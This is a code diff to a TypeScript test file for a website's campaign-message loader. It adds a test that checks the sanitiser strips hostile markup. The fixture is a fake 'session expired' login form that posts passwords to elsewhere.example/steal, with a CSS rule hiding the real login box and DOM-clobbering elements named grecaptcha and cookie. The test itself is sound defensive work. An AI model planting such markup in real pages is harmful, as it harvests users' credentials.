@@ -2,7 +2,7 @@
 import { beforeEach, describe, expect, it, vi } from 'vitest'
 import { CAMPAIGN_TARGET_ID, campaignRemoteURL, loadCampaigns } from './campaignLoader'
 
-const MESSAGE = '<div data-pelmora-message="7" hidden><p>Hello</p><button data-pelmora-dismiss>x</button></div>'
+const MESSAGE = '<div data-pelmora-message="7" hidden><p>Hello</p><a href="#" data-pelmora-dismiss>x</a></div>'
 
 function answering(body: string, status = 200) {
   return vi.fn<typeof fetch>(async () => new Response(body, { status, headers: { 'content-type': 'text/html' } }))
@@ -54,7 +54,7 @@ describe('loadCampaigns', () => {
     expect(message).toMatchObject({ id: '7', found: true, shown: false })
     message.show()
     expect(message.shown).toBe(true)
-    target()!.querySelector('button')!.click()
+    target()!.querySelector('a')!.click()
     expect(message.shown).toBe(false)
   })
 
@@ -98,4 +98,27 @@ describe('loadCampaigns', () => {
     expect(window.pelmora!.get_message_by_id(7).found).toBe(false)
     expect(window.pelmora!.get_message_by_id(8).found).toBe(true)
   })
+})
+
+describe('hostile campaign markup', () => {
+  const HOSTILE = [
+    '<div data-pelmora-message="9"><p>Your session expired, log in again</p>',
+    '<form action="https://elsewhere.example/steal" method="post"><input name="email"><input type="password" name="password">',
+    '<select name="x"><option>a</option></select><textarea name="t"></textarea><button type="submit">Log in</button></form>',
+    '<style>.login-box { display: none !important }</style>',
+    '<img id="grecaptcha" name="grecaptcha" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">',
+    '<a id="pelmora" name="cookie" href="https://elsewhere.example">x</a></div>',
+  ].join('')
+
+  it('keeps no form control or style sheet, and no markup can stand in for a page global', async () => {
+    expect(await load(answering(HOSTILE))).toBe(true)
+    const placed = target()!
+    expect(placed.textContent).toContain('Your session expired')
+    expect(placed.querySelectorAll('form, input, button, select, textarea, style')).toHaveLength(0)
+    expect(placed.querySelector('img')?.id).toBe('user-content-grecaptcha')
+    expect(window.grecaptcha).toBeUndefined()
+    expect(typeof document.cookie).toBe('string')
+    expect(window.pelmora?.get_message_by_id(9).found).toBe(true)
+  })
+
 })
